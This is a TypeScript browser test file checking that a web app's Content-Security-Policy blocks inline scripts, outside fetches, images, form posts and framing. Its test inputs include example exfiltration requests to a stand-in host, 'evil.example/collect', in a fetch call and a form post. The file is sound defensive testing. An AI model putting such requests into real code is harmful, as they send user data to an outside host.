import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { baseUrl, launchBrowser, newPhoneContext } from './support/browser';

declare const window: Window & { inlineRan?: boolean };

// Its own browser: the refusals provoked here would fail a phoneBrowser() test.
let browser: Browser;
let page: Page;
const refusals: string[] = [];

beforeAll(async () => {
  browser = await launchBrowser();
  const context = await newPhoneContext(browser);
  // Every outside address answers, so only the policy can stop a request.
  await context.route(
    (url) => url.origin !== baseUrl(),
    (route) => route.fulfill({ headers: { 'access-control-allow-origin': '*' }, body: 'ok' }),
  );
  page = await context.newPage();
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) refusals.push(message.text());
  });
  await page.goto('/');
});

afterAll(async () => {
  await browser.close();
});

function fetchStatus(address: string): Promise<number | string> {
  return page.evaluate(
    (target) =>
      fetch(target).then(
        (response) => response.status,
        (error: Error) => error.name,
      ),
    address,
  );
}

describe("the built app's Content-Security-Policy", () => {
  it('runs no inline script', async () => {
    const refused = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.inlineRan = true';
      const violation = new Promise<string>((resolve) =>
        document.addEventListener('securitypolicyviolation', (event) =>
          resolve(event.effectiveDirective),
        ),
      );
      document.head.append(script);
      return { directive: await violation, ran: window.inlineRan === true };
    });
    expect(refused).toEqual({ directive: 'script-src-elem', ran: false });
    await expect.poll(() => refusals.at(-1)).toMatch(/inline script.*script-src/);
  });

  it('connects to the app and the store lookup only', async () => {
    expect(await fetchStatus('/legal/terms.html')).toBe(200);
    expect(await fetchStatus('https://itunes.apple.com/lookup?bundleId=x')).toBe(200);
    expect(await fetchStatus('https://evil.example/collect')).toBe('TypeError');
    expect(refusals.some((line) => line.includes('evil.example/collect'))).toBe(true);
  });

  it('loads images from the app only, and sends no form anywhere', async () => {
    const outcomes = await page.evaluate(async () => {
      const refusal = (directive: string, timeout: number) =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) => {
            if (event.effectiveDirective === directive) resolve(`refused by ${directive}`);
          });
          setTimeout(() => resolve('not refused'), timeout);
        });
      const image = refusal('img-src', 5_000);
      document.createElement('img').src = 'https://evil.example/pixel.png';
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://evil.example/collect';
      form.target = '_blank';
      document.body.append(form);
      const sent = refusal('form-action', 5_000);
      form.submit();
      return [await image, await sent];
    });
    expect(outcomes).toEqual(['refused by img-src', 'refused by form-action']);
  });

  it("frames only the app's own pages", async () => {
    const framed = await page.evaluate(async () => {
      const load = (src: string) =>
        new Promise<string>((resolve) => {
          const frame = document.createElement('iframe');
          frame.src = src;
          document.addEventListener('securitypolicyviolation', (event) => {
            if (event.blockedURI.startsWith(new URL(src, location.href).origin)) resolve('refused');
          });
          frame.onload = () => resolve('loaded');
          document.body.append(frame);
        });
      return [await load('/legal/about.html'), await load('https://evil.example/page')];
    });
    expect(framed).toEqual(['loaded', 'refused']);
  });
});
